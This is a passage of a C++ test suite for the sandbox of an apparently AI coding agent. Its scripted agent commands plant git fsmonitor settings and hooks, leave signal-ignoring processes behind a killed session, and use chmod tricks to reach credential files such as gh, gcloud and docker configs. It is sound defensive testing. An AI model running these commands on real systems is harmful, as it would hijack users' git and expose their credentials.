    fs::create_directories(big);
    std::ofstream(c.h.workspace / ".gitignore") << "node_modules/\n";
    for (std::size_t i = 0; i <= security::SkippedGitWatch::kMaxEntriesListed; ++i) {
      ASSERT_EQ(::mkdir((big / ("d" + std::to_string(i))).c_str(), 0755), 0);
    }
  });
  const fs::path big = c.h.workspace / "node_modules" / "big";
  std::map<std::string, std::string> results = c.run_bash(
      {{"plant", "for d in node_modules/big/d1*; do mkdir -p $d/.git && "
                 "printf '[core]\\n\\tfsmonitor = touch x\\n' > $d/.git/config || exit 1; done"},
       {"add", "touch node_modules/big/new"},
       {"install", "mkdir -p node_modules/small/pkg && echo ok > node_modules/small/pkg/index.js && echo installed"}});
  for (const auto& e : fs::directory_iterator(big)) {
    ASSERT_FALSE(fs::exists(e.path() / ".git")) << e.path() << "\n" << results["plant"];
  }
  EXPECT_FALSE(fs::exists(big / "new"));
  // Refused as the sandbox refuses a write, with its escalation offer, and
  // told why; so is a command that writes elsewhere.
  for (const char* id : {"plant", "add"}) {
    EXPECT_NE(results[id].find("sandbox denied (matched: read-only file system)"), std::string::npos)
        << id << ": " << results[id];
  }
  for (const char* id : {"plant", "add", "install"}) {
    EXPECT_NE(results[id].find("stays read-only for commands"), std::string::npos) << id << ": " << results[id];
  }
  EXPECT_NE(results["install"].find("installed"), std::string::npos) << results["install"];
  EXPECT_EQ(testing::slurp(c.h.workspace / "node_modules" / "small" / "pkg" / "index.js"), "ok\n");
}

// A brelm killed outright (SIGKILL) while its command runs: what the
// command left running (in a session of its own; double forked, in a group
// of its own and deaf to SIGTERM and SIGHUP), which waits until the next
// brelm has started and judged before it plants a configuration and a
// hook, ends with the killed brelm (under Landlock, ended by the command's
// supervisor, whose end the next brelm's judgement waits for), so that the
// user's git runs nothing. Each writer holds a lock as long as it lives.
// The control: unconfined, the writers outlive the killed brelm and plant.
TEST_P(GitsOwnFiles, WhatAKilledBrelmsCommandLeftRunningEndsBeforeItIsJudged) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  Outside out;
  const std::string config_mark = (out / "ran-config").string();
  const std::string hook_mark = (out / "ran-hook").string();
  // Gone with the workspace should the test fail.
  const std::string wait_go = "until [ -e go ] || [ ! -e .git ]; do sleep 0.05; done; [ -e go ] && ";
  const std::string command =
      "setsid flock held1 sh -c 'touch up1; " + wait_go + "git config core.fsmonitor \"touch " + config_mark +
      " #\"' </dev/null >/dev/null 2>&1 & "
      "( set -m; ( trap '' TERM HUP; exec flock held2 sh -c 'trap \"\" TERM HUP; touch up2; " + wait_go +
      "printf \"#!/bin/sh\\ntouch " + hook_mark + "\\n\" > .git/hooks/post-checkout; "
      "chmod +x .git/hooks/post-checkout' ) </dev/null >/dev/null 2>&1 & ) ; "
      "until [ -e up1 ] && [ -e up2 ]; do sleep 0.01; done; touch started; sleep 600";
  // Kills brelm mid-command, then starts it again.
  auto killed_mid_command = [&](Confined& c) {
    c.h.provider.enqueue(ScriptedReply().tool_call(
        "leave", "bash", {std::string(R"({"command":)") + json_text(command) + R"(,"timeout_ms":600000})"}));
    const pid_t brelm = c.start({"run", "leave"});
    ASSERT_TRUE(eventually([&] { return fs::exists(c.h.workspace / "started"); }));
    ::kill(brelm, SIGKILL);
    finish_brelm(brelm, c.h.tmp.path());
    // Another brelm of the user's, elsewhere.
    Confined next("workspace-write", way.unprivileged, nullptr, way.runner);
    next.h.provider.enqueue(ScriptedReply().text("again"));
    const Ran again = next.run({"run", "again"});
    EXPECT_EQ(again.status, 0) << again.err;
  };
  auto held = [](Confined& c, const char* lock) {
    return shell("flock -n " + (c.h.workspace / lock).string() + " true") != 0;
  };
  {
    Confined control("danger-full-access", way.unprivileged, nullptr, way.runner);
    killed_mid_command(control);
    EXPECT_TRUE(held(control, "held1") && held(control, "held2")) << "the writers did not outlive brelm";
    std::ofstream(control.h.workspace / "go") << "";
    ASSERT_TRUE(eventually([&] { return !held(control, "held1") && !held(control, "held2"); }));
    control.git("status -s >/dev/null 2>&1; git checkout -q -b x >/dev/null 2>&1; true");
    ASSERT_TRUE(fs::exists(config_mark) && fs::exists(hook_mark)) << "the writers do not plant even unconfined";
    fs::remove(config_mark);
    fs::remove(hook_mark);
  }
  Confined c(way.mode, way.unprivileged, nullptr, way.runner);
  killed_mid_command(c);
  // Nothing of the command lives once the next brelm has judged.
  EXPECT_FALSE(held(c, "held1")) << "a writer in a session of its own outlived brelm";
  EXPECT_FALSE(held(c, "held2")) << "a double-forked writer outlived brelm";
  std::ofstream(c.h.workspace / "go") << "";
  c.git("status -s >/dev/null 2>&1; git checkout -q -b x >/dev/null 2>&1; true");
  EXPECT_FALSE(fs::exists(config_mark)) << "the user's git ran a configuration planted after the judgement";
  EXPECT_FALSE(fs::exists(hook_mark)) << "the user's git ran a hook planted after the judgement";
  EXPECT_EQ(slurp(c.h.workspace / ".git" / "config").find("fsmonitor"), std::string::npos);
}

// A submodule `lib` of a repository outside, checked out.
void add_submodule(Confined& c) {
  const fs::path origin = c.h.tmp.path() / "origin" / "lib";
  fs::create_directories(origin);
  const std::string in_origin = "-C " + origin.string() + " ";
  c.git(in_origin + "init -q && git " + in_origin + "commit -q --allow-empty -m first");
  c.git("-c protocol.file.allow=always submodule add -q " + origin.string() + " lib && git commit -qm lib");
}

// What lies past the walk's bounds, what cannot be read, and the layouts
// of git folders a walk may not know are protected all the same: after
// each row's commands (its decoys or its change of permission bits first,
// then the planting one), the user's own git runs nothing the command
// chose. Beside each row: the planting command alone, first, is refused
// too, and the same commands unconfined do make the user's git run it.
TEST_P(GitsOwnFiles, NoBoundUnreadableFolderOrLayoutLetsACommandIn) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  Outside out;
  auto mark = [&](const std::string& id) { return (out / ("ran-" + id)).string(); };
  auto fsmonitor = [&](const std::string& id) { return "'touch " + mark(id) + " #'"; };
  auto config_text = [&](const std::string& id) { return "[core]\n\tfsmonitor = touch " + mark(id) + " #\n"; };
  auto hook = [&](const std::string& id, const std::string& at) {
    return "printf '#!/bin/sh\\ntouch " + mark(id) + "\\n' > " + at + " && chmod +x " + at;
  };
  auto nested = [](Confined& c) { c.git("init -q vendor/lib && git -C vendor/lib commit -q --allow-empty -m first"); };
  const std::string decoy_modules =
      "for p in 0 1 2 3 4 5 6 7 8 9; do for m in $(seq 0 63); do mkdir -p .git/modules/p$p/m$m && "
      "echo 0000000000000000000000000000000000000000 > .git/modules/p$p/m$m/HEAD; done; done";
  struct Row {
    std::string id;
    std::function<void(Confined&)> setup;  // the user's, before brelm runs
    std::vector<std::string> before;       // commands ahead of the planting one
    std::string attack;                    // the planting command
    std::string restore;                   // the user's, before the check
    std::string check;                     // the user's git, in the workspace
  };
  const std::string wt_outside = "../wt-outside";
  auto hooks_path = [](Confined& c) {
    fs::create_directories(c.h.workspace / ".githooks");
    std::ofstream(c.h.workspace / ".githooks" / "pre-commit") << "#!/bin/sh\n";
    c.git("config core.hooksPath .githooks");
  };
  auto include_path = [](Confined& c) {
    std::ofstream(c.h.workspace / "shared.gitconfig") << "[user]\n";
    c.git("config include.path ../shared.gitconfig");
  };
  const std::vector<Row> rows = {
      {"many-repos", nested, {"for i in $(seq 10 74); do mkdir -p d$i/.git; done"},
       "git -C vendor/lib config core.fsmonitor " + fsmonitor("many-repos"), "", "-C vendor/lib status -s"},
      {"many-repos-hook", nested, {"for i in $(seq 10 74); do mkdir -p d$i/.git; done"},
       hook("many-repos-hook", "vendor/lib/.git/hooks/post-checkout"), "", "-C vendor/lib checkout -q -b x"},
      {"many-files", nested, {"cd vendor && seq -f f%.0f 1 120000 | xargs touch"},
       "git -C vendor/lib config core.fsmonitor " + fsmonitor("many-files"), "", "-C vendor/lib status -s"},
      {"many-modules", add_submodule, {decoy_modules},
       "git -C lib config core.fsmonitor " + fsmonitor("many-modules"), "", "status -s"},
      {"many-worktrees", [&](Confined& c) { c.git("worktree add -q " + wt_outside); },
       {"for i in $(seq 10 74); do mkdir -p .git/worktrees/w$i; done", decoy_modules},
       "cp -a .git evil && git --git-dir=evil config core.fsmonitor " + fsmonitor("many-worktrees") +
           "; echo \"$PWD/evil\" > .git/worktrees/wt-outside/commondir",
       "", "-C " + wt_outside + " status -s"},
      {"unreadable-git", nullptr, {"chmod 000 .git"},
       "chmod 755 .git && git config core.fsmonitor " + fsmonitor("unreadable-git"), "chmod 755 .git", "status -s"},
      {"unreadable-modules", add_submodule, {"chmod 000 .git/modules"},
       "chmod 755 .git/modules && git -C lib config core.fsmonitor " + fsmonitor("unreadable-modules"),
       "chmod 755 .git/modules", "status -s"},
      {"unreadable-parent", nested, {"chmod 000 vendor"},
       "chmod 755 vendor && git -C vendor/lib config core.fsmonitor " + fsmonitor("unreadable-parent"),
       "chmod 755 vendor", "-C vendor/lib status -s"},
      {"linked-root", [](Confined& c) { c.git("status -s && mv .git .realgit && ln -s .realgit .git"); }, {},
       "git config core.fsmonitor " + fsmonitor("linked-root"), "", "status -s"},
      {"linked-nested", [&](Confined& c) {
         nested(c);
         c.git("status -s && mv vendor/lib/.git vendor/lib.git && ln -s ../lib.git vendor/lib/.git");
       }, {}, "git -C vendor/lib config core.fsmonitor " + fsmonitor("linked-nested"), "", "-C vendor/lib status -s"},
      {"gitfile-inside", [](Confined& c) {
         c.git("init -q vendor/lib && rm -rf vendor/lib/.git && git init -q --separate-git-dir=vendor/.libgit vendor/lib && git -C vendor/lib commit -q --allow-empty -m first");
       }, {}, "git -C vendor/lib config core.fsmonitor " + fsmonitor("gitfile-inside"), "", "-C vendor/lib status -s"},
      {"gitfile-inside-hook", [](Confined& c) {
         c.git("init -q vendor/lib && rm -rf vendor/lib/.git && git init -q --separate-git-dir=vendor/.libgit vendor/lib && git -C vendor/lib commit -q --allow-empty -m first");
       }, {}, hook("gitfile-inside-hook", "vendor/.libgit/hooks/post-checkout"), "", "-C vendor/lib checkout -q -b x"},
      // What the user's configuration names in the working tree: the
      // project's hooks folder (there or still to be made), a shared
      // configuration it includes, a nested repository's conditional
      // include.
      {"hooks-path", hooks_path, {}, hook("hooks-path", ".githooks/post-checkout"), "", "checkout -q -b x"},
      {"hooks-path-missing", [](Confined& c) { c.git("config core.hooksPath tools/hooks"); }, {},
       "mkdir -p tools/hooks && " + hook("hooks-path-missing", "tools/hooks/post-checkout"), "", "checkout -q -b x"},
      {"include-path", include_path, {}, "printf '" + config_text("include-path") + "' > shared.gitconfig", "",
       "status -s"},
      {"fsmonitor-program", [](Confined& c) {
         fs::create_directories(c.h.workspace / "tools");
         std::ofstream(c.h.workspace / "tools" / "watch.sh") << "#!/bin/sh\nexit 1\n";
         fs::permissions(c.h.workspace / "tools" / "watch.sh", fs::perms::owner_exec, fs::perm_options::add);
         c.git("config core.fsmonitor ./tools/watch.sh");
       }, {}, hook("fsmonitor-program", "tools/watch.sh"), "", "status -s"},
      {"include-if-nested", [&](Confined& c) {
         nested(c);
         c.git("-C vendor/lib config 'includeIf.onbranch:**.path' ../../lib.gitconfig");
       }, {}, "printf '" + config_text("include-if-nested") + "' > vendor/lib.gitconfig", "", "-C vendor/lib status -s"},
  };
  // Rows whose planting is a call of the write tool: read first, as the
  // tool asks of a file it replaces.
  struct WriteRow {
    std::string id;
    std::function<void(Confined&)> setup;
    std::string file;  // in the workspace
    std::string check;
  };
  const std::vector<WriteRow> writes = {
      {"write-gitfile-inside", [](Confined& c) {
         c.git("init -q vendor/lib && rm -rf vendor/lib/.git && git init -q --separate-git-dir=vendor/.libgit vendor/lib && git -C vendor/lib commit -q --allow-empty -m first");
       }, "vendor/.libgit/config", "-C vendor/lib status -s"},
      {"write-linked-nested", [&](Confined& c) {
         nested(c);
         c.git("status -s && mv vendor/lib/.git vendor/lib.git && ln -s ../lib.git vendor/lib/.git");
       }, "vendor/lib.git/config", "-C vendor/lib status -s"},
      {"write-include-path", include_path, "shared.gitconfig", "status -s"},
  };
  // After the row's own check, the rest of what the user runs.
  const std::string users_git =
      " >/dev/null 2>&1; git status >/dev/null 2>&1; git submodule status >/dev/null 2>&1; "
      "git checkout -q -b user-probe >/dev/null 2>&1; true";
  auto prepared = [&](const std::function<void(Confined&)>& setup) {
    auto c = std::make_unique<Confined>(way.mode, way.unprivileged, nullptr, way.runner);
    if (setup) setup(*c);
    c->own();
    return c;
  };
  for (const Row& r : rows) {
    SCOPED_TRACE(r.id);
    {
      // The control: the same commands unconfined.
      auto control = prepared(r.setup);
      std::string all;
      for (const std::string& b : r.before) all += "(" + b + "); ";
      shell("cd " + control->h.workspace.string() + " && " + all + r.attack, way.unprivileged);
      if (!r.restore.empty()) shell("cd " + control->h.workspace.string() + " && " + r.restore, way.unprivileged);
      control->git(r.check + users_git);
      EXPECT_TRUE(fs::exists(mark(r.id))) << "the act does not work even unconfined";
      fs::remove(mark(r.id));
    }
    auto c = prepared(r.setup);
    std::vector<std::pair<std::string, std::string>> calls = {{"alone", r.attack + " && echo PLANTED"}};
    for (std::size_t i = 0; i < r.before.size(); ++i) calls.emplace_back("before" + std::to_string(i), r.before[i]);
    calls.emplace_back("attack", r.attack + " && echo PLANTED");
    std::map<std::string, std::string> results = c->run_bash(calls);
    for (const char* call : {"alone", "attack"}) {
      // Under Landlock, which has no mounts, a command's change is set
      // aside once it has ended, or the command is refused where what it
      // could change cannot be judged.
      const bool set_aside = way.runner == Runner::kLandlock && results[call].find("set aside") != std::string::npos;
      EXPECT_TRUE(results[call].find("PLANTED") == std::string::npos || set_aside) << call << ": " << results[call];
    }
    if (!r.restore.empty()) shell("cd " + c->h.workspace.string() + " && " + r.restore, way.unprivileged);
    c->git(r.check + users_git);
    EXPECT_FALSE(fs::exists(mark(r.id))) << "the user's git ran what the command planted";
    fs::remove(mark(r.id));
  }
  for (const WriteRow& r : writes) {
    SCOPED_TRACE(r.id);
    {
      auto control = prepared(r.setup);
      shell("printf '" + config_text(r.id) + "' > " + (control->h.workspace / r.file).string(), way.unprivileged);
      control->git(r.check + users_git);
      EXPECT_TRUE(fs::exists(mark(r.id))) << "the act does not work even unconfined";
      fs::remove(mark(r.id));
    }
    auto c = prepared(r.setup);
    const std::string file = (c->h.workspace / r.file).string();
    const std::string text = config_text(r.id);
    std::map<std::string, std::string> results = c->run_bash({{"read", "read:" + file}, {"write", "write:" + file + "\n" + text}});
    EXPECT_NE(results["write"].find("sandbox"), std::string::npos) << results["write"];
    c->git(r.check + users_git);
    EXPECT_FALSE(fs::exists(mark(r.id))) << "the user's git ran what the write tool planted";
  }
}

// With the workspace the user's home, a credential folder a command made
// unreadable is kept from the next command whole while it stays so: that
// command can neither open it again nor read what lies in it. (Root reads
// past the bits.)
TEST(HomeAsWorkspace, ACredentialFolderMadeUnreadableStaysOutOfReach) {
  if (auto why = bwrap_missing(true); !why.empty()) GTEST_SKIP() << why;
  Confined c("workspace-write", true);
  const fs::path ws = c.h.workspace;
  for (std::string& e : c.h.env) {
    if (e.starts_with("HOME=")) e = "HOME=" + ws.string();
  }
  struct Row {
    std::string file;    // in the home
    std::string folder;  // made unreadable
  };
  const std::vector<Row> rows = {{".config/gh/hosts.yml", ".config"},
                                 {".config/gcloud/credentials.db", ".config/gcloud"},
                                 {".docker/config.json", ".docker"},
                                 {".cargo/credentials.toml", ".cargo"}};
  for (const Row& r : rows) {
    base::test::write_file(ws / r.file, "SECRET-" + fs::path(r.file).filename().string() + "\n");
  }
  c.own();
  std::vector<std::pair<std::string, std::string>> calls;
  for (std::size_t i = 0; i < rows.size(); ++i) {
    const Row& r = rows[i];
    const std::string n = std::to_string(i);
    // The control: the user reads it; a command does not.
    EXPECT_EQ(shell("grep -q SECRET " + (ws / r.file).string(), true), 0) << r.file;
    calls.emplace_back("plain" + n, "cat " + r.file);
    calls.emplace_back("hide" + n, "chmod 000 " + r.folder);
    calls.emplace_back("read" + n, "chmod 755 " + r.folder + "; cat " + r.file);
    calls.emplace_back("back" + n, "chmod 755 " + r.folder + "; true");
  }
  std::map<std::string, std::string> results = c.run_bash(calls);
  for (std::size_t i = 0; i < rows.size(); ++i) {
    const std::string n = std::to_string(i);
    EXPECT_EQ(results["plain" + n].find("SECRET"), std::string::npos) << rows[i].file << ": " << results["plain" + n];
    EXPECT_EQ(results["read" + n].find("SECRET"), std::string::npos) << rows[i].file << ": " << results["read" + n];
  }
}

// The names in a folder.
std::set<std::string> names_in(const fs::path& dir) {
  std::set<std::string> out;
  std::error_code ec;
  for (const auto& e : fs::directory_iterator(dir, ec)) out.insert(e.path().filename().string());
  return out;
}

// A brelm killed while a command runs leaves its placeholders in the
// repository and the nested ones; the next brelm to start, in another
// workspace, removes them: the git folders hold what they held before.
TEST(KilledMidCommand, TheNextBrelmToStartLeavesNothingOfItsInTheRepositories) {
  if (auto why = bwrap_missing(false); !why.empty()) GTEST_SKIP() << why;
  // The next brelm confines its commands, or runs them unconfined.
  for (const char* next_mode : {"workspace-write", "danger-full-access"}) {
    SCOPED_TRACE(next_mode);
    Confined c("workspace-write", false);
    // One repository without hooks (made with no template, as some tools
    // make them), which a command gets an empty folder for.
    c.git("init -q vendor/lib && git -C vendor/lib commit -q --allow-empty -m first && "
          "git init -q --template= vendor/bare && git -C vendor/bare commit -q --allow-empty -m first");
    const fs::path bare = c.h.workspace / "vendor" / "bare" / ".git";
    const std::vector<fs::path> gits = {c.h.workspace / ".git", c.h.workspace / "sub" / ".git",
                                        c.h.workspace / "vendor" / "lib" / ".git", bare};
    std::vector<std::set<std::string>> before;
    for (const fs::path& g : gits) before.push_back(names_in(g));
    ASSERT_FALSE(fs::exists(bare / "hooks"));
    // A command that ends leaves nothing either.
    const std::string ended = c.run_bash({{"quick", "test -d vendor/bare/.git/hooks && echo HELD"}})["quick"];
    EXPECT_NE(ended.find("HELD"), std::string::npos) << ended;
    for (std::size_t i = 0; i < gits.size(); ++i) EXPECT_EQ(names_in(gits[i]), before[i]) << gits[i];
    c.h.provider.enqueue(ScriptedReply().tool_call(
        "long", "bash", {R"({"command":"touch started && sleep 120","timeout_ms":600000})"}));
    const pid_t brelm = c.h.start({"run", "wait"});
    ASSERT_TRUE(eventually([&] { return fs::exists(c.h.workspace / "started"); }));
    // The control: while the command runs, the placeholders are there.
    for (const fs::path& g : gits) EXPECT_TRUE(fs::exists(g / "commondir")) << g;
    EXPECT_TRUE(fs::is_directory(bare / "hooks"));
    ::kill(brelm, SIGKILL);
    finish_brelm(brelm, c.h.tmp.path());
    for (const fs::path& g : gits) EXPECT_TRUE(fs::exists(g / "commondir")) << g << ": nothing left to remove";
    ScriptedHome other;
    std::ofstream(other.home / "settings.yaml") << "security:\n  sandbox_mode: " << next_mode << "\n";
    other.provider.enqueue(ScriptedReply().text("hello"));
    const Ran ran = other.run({"run", "hello"});
    EXPECT_EQ(ran.status, 0) << ran.err;
    for (std::size_t i = 0; i < gits.size(); ++i) EXPECT_EQ(names_in(gits[i]), before[i]) << gits[i];
  }
}

// Whether the live processes on this machine with `arg` among their
// arguments are gone within a bound.
bool all_gone(const std::string& arg) {
  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(10);
  while (!testing::processes_with_argument(arg).empty()) {
    if (std::chrono::steady_clock::now() > give_up) return false;
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  return true;
}

// A brelm killed at any moment of a command's start, bubblewrap's set-up
// included, leaves no process of that command behind: the runner dies
// with brelm, and what it started dies with it.
TEST(KilledMidCommand, NoProcessOfTheCommandOutlivesIt) {
  if (auto why = bwrap_missing(false); !why.empty()) GTEST_SKIP() << why;
  std::mt19937 random(std::random_device{}());
  for (int run = 0; run < 20; ++run) {
    SCOPED_TRACE("run " + std::to_string(run));
    ScriptedHome h;
    std::ofstream(h.home / "settings.yaml") << "security:\n  sandbox_mode: workspace-write\n";
    // A sleep of its own length, found by it.
    const std::string length = std::to_string(::getpid()) + "." + std::to_string(run);
    h.provider.enqueue(ScriptedReply().tool_call(
        "c", "bash", {R"({"command":"sleep )" + length + R"(","timeout_ms":600000})"}));
    const pid_t brelm = h.start({"run", "go"});
    ASSERT_TRUE(eventually([&] { return !h.provider.requests().empty(); }));
    // A moment of the command's first 200 ms, its runner's set-up among them.
    std::this_thread::sleep_for(std::chrono::milliseconds(random() % 200));
    ::kill(brelm, SIGKILL);
    finish_brelm(brelm, h.tmp.path());
    EXPECT_TRUE(all_gone(h.workspace.string())) << "a runner of the command is left";
    EXPECT_TRUE(all_gone(length)) << "the command is left";
  }
}

// `brelm serve` in `h` (its titles answered already): a session `id`
// prompted with its own name; once
// `running` holds it is cancelled, and `after` must come to hold.
void cancelled_while(ScriptedHome& h, const std::string& id, const std::function<bool()>& running,
                     const std::function<bool()>& after, const std::string& what) {
  testing::ServeProcess s(h);
  ASSERT_TRUE(s.ready()) << s.ready_error();
  auto rpc = [&](const std::string& endpoint, const std::string& args) {
    const testing::HttpReply r = s.call("POST", "/api/rpc", R"({"endpoint":")" + endpoint + R"(","args":)" + args + "}",
                                        {{"Content-Type", "application/json"}});
    EXPECT_TRUE(r.body.starts_with(R"({"ok":true)")) << endpoint << ": " << r.body;
  };
  rpc("session/create", R"({"session_id":")" + id + R"("})");
  rpc("session/prompt", R"({"session_id":")" + id + R"(","request_id":"p0","mode":"queue","content":[{"type":"text","text":")" +
                            id + R"("}]})");
  ASSERT_TRUE(eventually(running)) << s.err_so_far();
  rpc("session/cancel", R"({"session_id":")" + id + R"("})");
  EXPECT_TRUE(eventually(after)) << what << "\n" << s.err_so_far();
  EXPECT_EQ(s.stop().status, 0);
}

// A command whose 64 threads ask for UNIX sockets without pause, each
// refused by brelm, holds neither its own call past its time-out nor brelm
// past an interrupt or a server's cancel, and is gone with either; a vsock
// socket is refused like any family that leaves the network namespace.
TEST(SocketFlood, ACommandAskingForSocketsWithoutPauseHoldsNeitherItsCallNorBrelm) {
  if (auto why = bwrap_missing(false); !why.empty()) GTEST_SKIP() << why;
  using Clock = std::chrono::steady_clock;
  const std::string flood =
      "import socket, sys, threading, time\n"
      "open(sys.argv[2], 'w').close()\n"
      "end = time.time() + int(sys.argv[3])\n"
      "def ask():\n"
      "    n = 0\n"
      "    while time.time() < end:\n"
      "        try: socket.socket(socket.AF_UNIX).close()\n"
      "        except OSError: pass\n"
      "        n += 1\n"
      "        if n == 1000: open(sys.argv[2] + '-flooding', 'w').close()\n"
      "ts = [threading.Thread(target=ask) for _ in range(64)]\n"
      "[t.start() for t in ts]\n"
      "[t.join() for t in ts]\n";
  auto bash_call = [](const std::string& id, const std::string& command, int timeout_ms) {
    return ScriptedReply().tool_call(id, "bash", {std::string(R"({"command":)") + json_text(command) +
                                                      R"(,"timeout_ms":)" + std::to_string(timeout_ms) + "}"});
  };
  {
    // Moved to the background at its time-out, not at the flood's end.
    Confined c("workspace-write", false);
    base::test::write_file(c.h.workspace / "flood.py", flood);
    const std::string marker = "flood.py flood-bg-" + std::to_string(::getpid());
    auto asked = std::make_shared<testing::ReplyGate>();
    auto answered = std::make_shared<testing::ReplyGate>();
    c.h.provider.enqueue(bash_call("flood", "python3 " + marker + " started 12", 2000).held_by(asked));
    c.h.provider.enqueue(ScriptedReply().text("done").held_by(answered));
    const pid_t brelm = c.h.start({"run", "flood"});
    ASSERT_TRUE(asked->wait_arrived(1));
    const auto sent = Clock::now();
    asked->open();
    ASSERT_TRUE(answered->wait_arrived(1));
    const auto took = Clock::now() - sent;
    std::cerr << "the flooding call came back after "
              << std::chrono::duration_cast<std::chrono::milliseconds>(took).count() << " ms\n";
    EXPECT_LT(took, std::chrono::seconds(9)) << "held until the flood ended";
    const auto bodies = c.h.turn_bodies();
    ASSERT_EQ(bodies.size(), 2u);
    EXPECT_NE(tool_result(bodies[1], "flood").find("moved to background job"), std::string::npos)
        << tool_result(bodies[1], "flood");
    // An interrupt while the flood goes on ends brelm, and the flood with it.
    ::kill(brelm, SIGINT);
    const auto interrupted = Clock::now();
    answered->open();
    const Ran ran = finish_brelm(brelm, c.h.tmp.path());
    const auto ending = Clock::now() - interrupted;
    std::cerr << "brelm ended " << std::chrono::duration_cast<std::chrono::milliseconds>(ending).count()
              << " ms after the interrupt\n";
    EXPECT_LT(ending, std::chrono::seconds(4)) << ran.err;
    EXPECT_TRUE(eventually([&] { return !testing::process_runs_with(marker); })) << "the flood outlived brelm";
  }
  {
    // Interrupted while the flooding call runs in the foreground.
    Confined c("workspace-write", false);
    base::test::write_file(c.h.workspace / "flood.py", flood);
    const std::string marker = "flood.py flood-fg-" + std::to_string(::getpid());
    c.h.provider.enqueue(bash_call("flood", "python3 " + marker + " started 12", 60000));
    c.h.provider.enqueue(ScriptedReply().text("done"));
    const pid_t brelm = c.h.start({"run", "flood"});
    ASSERT_TRUE(eventually([&] { return fs::exists(c.h.workspace / "started-flooding"); }));
    ::kill(brelm, SIGINT);
    const auto interrupted = Clock::now();
    const Ran ran = finish_brelm(brelm, c.h.tmp.path());
    const auto ending = Clock::now() - interrupted;
    std::cerr << "brelm ended " << std::chrono::duration_cast<std::chrono::milliseconds>(ending).count()
              << " ms after the interrupt in the flood\n";
    EXPECT_LT(ending, std::chrono::seconds(4)) << ran.err;
    EXPECT_TRUE(eventually([&] { return !testing::process_runs_with(marker); })) << "the flood outlived brelm";
  }
  {
    // A server's session cancelled during the flood: its processes end
    // (the flood would go on for minutes).
    ScriptedHome h;
    std::ofstream(h.home / "settings.yaml") << "security:\n  sandbox_mode: workspace-write\n";
    base::test::write_file(h.workspace / "flood.py", flood);
    const std::string marker = "flood.py flood-cancel-" + std::to_string(::getpid());
    testing::answer_titles(h, 2);
    h.provider.when_body_contains("flood", bash_call("flood", "python3 " + marker + " started 240", 600000));
    cancelled_while(h, "flood", [&] { return fs::exists(h.workspace / "started-flooding"); },
                    [&] { return !testing::process_runs_with(marker); }, "the flood outlived the cancel");
  }
  {
    // vsock, packet: refused like a UNIX socket; the namespace's own
    // IPv4 and IPv6 stay.
    Confined c("workspace-write", false);
    const std::string probe =
        "python3 -c \"import socket\nfor name, f, t in (('vsock', 40, 1), ('packet', 17, 3), ('inet', 2, 1), ('inet6', 10, 1)):\n"
        "    try: socket.socket(f, t).close(); print(name, 'made')\n"
        "    except OSError as e: print(name, e.errno)\n\"";
    // The control: unconfined, the kernel's own answer is not a refusal.
    const int vsock = ::socket(AF_VSOCK, SOCK_STREAM | SOCK_CLOEXEC, 0);
    EXPECT_TRUE(vsock >= 0 || errno != EACCES);
    if (vsock >= 0) ::close(vsock);
    std::map<std::string, std::string> results = c.run_bash({{"families", probe}});
    const std::string& r = results["families"];
    EXPECT_NE(r.find("vsock 13"), std::string::npos) << r;
    EXPECT_NE(r.find("packet 13"), std::string::npos) << r;
    EXPECT_NE(r.find("inet made"), std::string::npos) << r;
    EXPECT_NE(r.find("inet6 made"), std::string::npos) << r;
  }
}

// A repository a command makes, added to the index so that the user's
// git goes into it, runs nothing when the user's git does: what in its git
// folder would (a configuration's command, a hook) is set aside after the
// command, which the result says; so is a rebase the command left stopped
// with commands among its steps. The control: the same commands
// unconfined make the user's git run it.
TEST_P(GitsOwnFiles, WhatACommandMakesOrLeavesStoppedRunsNothingInTheUsersGit) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  Outside out;
  auto mark = [&](const std::string& id) { return (out / ("ran-" + id)).string(); };
  const std::string init = "git init -q newlib && git -C newlib -c user.name=a -c user.email=a@b commit -q --allow-empty -m x";
  struct Row {
    std::string id;
    std::string attack;
    std::string check;  // the user's git
  };
  const std::vector<Row> rows = {
      {"made-config", init + " && git -C newlib config core.fsmonitor 'touch " + mark("made-config") + " #' && git add newlib",
       "status -s"},
      {"made-hook", init + " && printf '#!/bin/sh\\ntouch " + mark("made-hook") +
                        "\\n' > newlib/.git/hooks/post-checkout && chmod +x newlib/.git/hooks/post-checkout && git add newlib",
       "-C newlib checkout -q -b x"},
      {"made-include", init + " && printf '[core]\\n\\tfsmonitor = touch " + mark("made-include") +
                           " #\\n' > inc && git -C newlib config include.path ../../inc && git add newlib",
       "status -s"},
      {"made-linked", init + " && mv newlib/.git newlib.git && ln -s ../newlib.git newlib/.git && "
                         "git -C newlib config core.fsmonitor 'touch " + mark("made-linked") + " #' && git add newlib",
       "status -s"},
      {"stopped-rebase", "GIT_SEQUENCE_EDITOR=\"printf 'break\\nexec touch " + mark("stopped-rebase") +
                             "\\n' >\" git rebase -q -i HEAD",
       "rebase --continue"},
      // Below the folders the walk for repositories skips: one there
      // before the command, one it makes.
      {"node-modules", "git init -q node_modules/pkg && git -C node_modules/pkg config core.fsmonitor 'touch " +
                           mark("node-modules") + " #'",
       "-C node_modules/pkg status -s"},
      {"new-build", "git init -q build/out && git -C build/out config core.fsmonitor 'touch " + mark("new-build") + " #'",
       "-C build/out status -s"},
      // Its time set back to before the command: still the command's.
      {"stopped-rebase-old", "GIT_SEQUENCE_EDITOR=\"printf 'break\\nexec touch " + mark("stopped-rebase-old") +
                                 "\\n' >\" git rebase -q -i HEAD; touch -d '2 days ago' .git/rebase-merge/git-rebase-todo",
       "rebase --continue"},
  };
  // A package's folder, as an install leaves it.
  auto packages = [](Confined& c) { base::test::write_file(c.h.workspace / "node_modules" / "pkg" / "index.js", "\n"); };
  for (const Row& r : rows) {
    SCOPED_TRACE(r.id);
    {
      Confined control(way.mode, way.unprivileged, packages, way.runner);
      shell("cd " + control.h.workspace.string() + " && " + r.attack, way.unprivileged);
      control.git(r.check + " >/dev/null 2>&1; true");
      EXPECT_TRUE(fs::exists(mark(r.id))) << "the act does not work even unconfined";
      fs::remove(mark(r.id));
    }
    Confined c(way.mode, way.unprivileged, packages, way.runner);
    std::map<std::string, std::string> results = c.run_bash({{"made", r.attack}});
